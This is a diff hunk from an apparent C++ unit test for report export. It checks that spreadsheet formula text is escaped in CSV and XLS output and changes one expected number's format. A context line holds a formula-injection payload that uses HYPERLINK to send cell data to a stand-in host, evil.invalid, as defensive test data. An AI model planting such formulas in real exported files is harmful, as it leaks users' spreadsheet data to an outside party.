@@ -80,7 +80,7 @@ TEST(ReportExport, FormulaTextIsNeutralisedAndNumbersStayNumbers) {
   EXPECT_NE(csv.find(R"x("'=HYPERLINK(""http://evil.invalid/?d=""&A1,""open"")","3")x"),
             std::string::npos)
       << csv;
-  EXPECT_NE(csv.find(R"("'@model","'+p","9","1")"), std::string::npos) << csv;
+  EXPECT_NE(csv.find(R"("'@model","'+p","9","1.0000")"), std::string::npos) << csv;
   const std::string xls = report_xls(record, "en");
   EXPECT_NE(xls.find("<td>&#39;=HYPERLINK("), std::string::npos) << xls;
   EXPECT_NE(xls.find("<td>-4</td>"), std::string::npos) << xls;
